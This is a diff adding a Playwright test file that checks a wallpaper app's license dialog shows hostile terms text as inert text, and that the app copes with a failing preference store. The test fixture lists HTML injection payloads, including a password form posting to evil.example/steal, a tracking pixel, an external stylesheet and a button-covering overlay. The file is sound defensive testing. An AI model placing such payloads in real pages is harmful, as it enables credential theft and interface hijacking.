@@ -1,0 +1,166 @@
+import { execFile } from 'node:child_process';
+import { existsSync } from 'node:fs';
+import { mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
+import { tmpdir } from 'node:os';
+import { extname, join, normalize } from 'node:path';
+import { promisify } from 'node:util';
+import doc from '../config/app-config.json' with { type: 'json' };
+import { expect, openApp, test, topPage } from './fixtures';
+
+type Page = import('@playwright/test').Page;
+
+const NOT_SAVED = 'Your acceptance could not be saved. You will be asked again next time.';
+
+/** Written to harm: it would hide every button, cover the dialog, post a password away and track the reader. */
+const HOSTILE_TERMS = [
+  '<style>button{display:none!important}body{background:red!important}</style>',
+  '<link rel="stylesheet" href="https://evil.example/takeover.css">',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Tap anywhere to continue</div>',
+  '<form action="https://evil.example/steal" method="post">Password <input type="password" name="p">',
+  '<button type="submit">Send</button></form>',
+  '<img src="https://evil.example/pixel.png" alt="">',
+  '<iframe src="https://evil.example/"></iframe>',
+  '<a href="javascript:alert(1)">Run</a> <a href="https://example.org/terms">the full terms</a>',
+  '<h2 class="MuiBackdrop-root" id="root">Terms of Tessaly Wallpaper</h2>',
+  // A long text: it must come with the dialog, never with the main code.
+  `<p>${'All rights reserved. '.repeat(5000)}UNIQUE-END-OF-TERMS</p>`,
+].join('\n');
+
+const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
+
+/** Serves the build in `dir` at the page's own origin, the app's page for any address that is no file. */
+async function serveBuild(page: Page, dir: string, origin: string) {
+  await page.route(
+    (url) => url.origin === origin,
+    async (route) => {
+      const path = normalize(join(dir, decodeURIComponent(new URL(route.request().url()).pathname)));
+      const file =
+        path.startsWith(dir) && extname(path) !== '' && existsSync(path) ? path : join(dir, 'index.html');
+      await route.fulfill({ path: file });
+    },
+  );
+}
+
+test.describe('terms', () => {
+  test.describe('a hostile terms document', () => {
+    // One build for both tests.
+    test.describe.configure({ mode: 'serial' });
+    test.use({ termsAccepted: false });
+    let dir = '';
+
+    test.beforeAll(async () => {
+      test.setTimeout(180_000);
+      dir = await mkdtemp(join(tmpdir(), 'tessaly-hostile-terms-'));
+      const config = join(dir, 'app-config.json');
+      const document = structuredClone(doc);
+      document.termsSettings.termsText = base64(HOSTILE_TERMS);
+      await writeFile(config, JSON.stringify(document));
+      await promisify(execFile)('npx', ['vite', 'build', '--outDir', join(dir, 'dist'), '--emptyOutDir'], {
+        env: { ...process.env, APP_CONFIG: config, NODE_ENV: 'production' },
+        maxBuffer: 64 * 1024 * 1024,
+      });
+      dir = join(dir, 'dist');
+    });
+
+    test.afterAll(async () => {
+      if (dir) await rm(join(dir, '..'), { recursive: true, force: true });
+    });
+
+    test('is drawn as text: ACCEPT is reachable and works, nothing is posted or fetched from outside, no style leaks', async ({
+      page,
+      baseURL,
+    }) => {
+      const outside: string[] = [];
+      page.on('request', (request) => {
+        const url = new URL(request.url());
+        if (request.method() !== 'GET' || url.hostname.endsWith('evil.example')) outside.push(request.url());
+      });
+      await serveBuild(page, dir, new URL(baseURL ?? '').origin);
+      const termsText = page.waitForRequest(/\/assets\/[^/]*terms-text[^/]*\.js$/);
+      await page.goto('/');
+      const dialog = page.getByRole('dialog', { name: 'Launch license agreement' });
+      await expect(dialog).toBeVisible({ timeout: 15_000 });
+      await termsText;
+      const terms = dialog.getByRole('region', { name: 'Terms text' });
+      await expect(terms.getByText('Terms of Tessaly Wallpaper')).toBeVisible();
+      await expect(terms.getByRole('link', { name: 'the full terms' })).toBeVisible();
+      await page.screenshot({ path: 'test-results/screens/hostile-terms.png' });
+
+      // Only the dialog's own two buttons; no field, form, frame or outside picture came through.
+      await expect(dialog.getByRole('button')).toHaveText(['DECLINE', 'ACCEPT']);
+      await expect(
+        terms
+          .locator(':scope > div')
+          .locator('form, input, button, iframe, style, link, img, [style], [class], [id]'),
+      ).toHaveCount(0);
+      await expect(page.locator('body')).toHaveCSS('background-color', 'rgb(241, 247, 245)');
+
+      // A plain click: it fails if anything lies over ACCEPT.
+      await dialog.getByRole('button', { name: 'ACCEPT' }).click();
+      await expect(dialog).toHaveCount(0);
+      await page.getByRole('button', { name: 'Collections 2' }).click();
+      await expect(topPage(page).getByRole('heading', { name: 'Collections 2' })).toBeVisible();
+      expect(
+        await page.evaluate(() => localStorage.getItem('CapacitorStorage.licenseAgreementAccepted')),
+      ).toBe('true');
+      expect(
+        outside.filter((u) => !u.startsWith('https://builder.') && !u.startsWith('https://crash.')),
+      ).toEqual([]);
+    });
+
+    test('the long text is kept out of the main code and not fetched once the terms are accepted', async ({
+      page,
+      baseURL,
+    }) => {
+      const assets = join(dir, 'assets');
+      const files = await readdir(assets);
+      const holding = [];
+      for (const file of files.filter((f) => f.endsWith('.js'))) {
+        if ((await readFile(join(assets, file), 'utf8')).includes(base64(HOSTILE_TERMS).slice(-200)))
+          holding.push(file);
+      }
+      expect(holding).toHaveLength(1);
+      expect(holding[0]).toMatch(/terms-text/);
+
+      await page.addInitScript(() =>
+        localStorage.setItem('CapacitorStorage.licenseAgreementAccepted', 'true'),
+      );
+      const fetched: string[] = [];
+      page.on('request', (request) => fetched.push(request.url()));
+      await serveBuild(page, dir, new URL(baseURL ?? '').origin);
+      await openApp(page);
+      await page.waitForTimeout(1000);
+      expect(fetched.filter((u) => u.includes('terms'))).toEqual([]);
+    });
+  });
+
+  test.describe('a preference store that refuses', () => {
+    test.use({ termsAccepted: false });
+
+    for (const [name, refused] of [
+      ['writes', ['setItem']],
+      ['reads and writes', ['getItem', 'setItem']],
+    ] as const) {
+      test(`${name}: the app works, ACCEPT closes the dialog and a snackbar says it will be asked again`, async ({
+        app,
+        page,
+      }) => {
+        await page.addInitScript((methods) => {
+          for (const method of methods) {
+            Storage.prototype[method] = () => {
+              throw new DOMException('The storage is not available.', 'SecurityError');
+            };
+          }
+        }, refused);
+        await openApp(page);
+        const dialog = page.getByRole('dialog', { name: 'Launch license agreement' });
+        await dialog.getByRole('button', { name: 'ACCEPT' }).click();
+        await expect(dialog).toHaveCount(0);
+        await expect(page.getByRole('status').filter({ hasText: NOT_SAVED })).toBeVisible();
+        await page.getByRole('button', { name: 'Collections 2' }).click();
+        await expect(topPage(page).getByRole('heading', { name: 'Collections 2' })).toBeVisible();
+        expect(app.pageErrors).toEqual([]);
+      });
+    }
+  });
+});
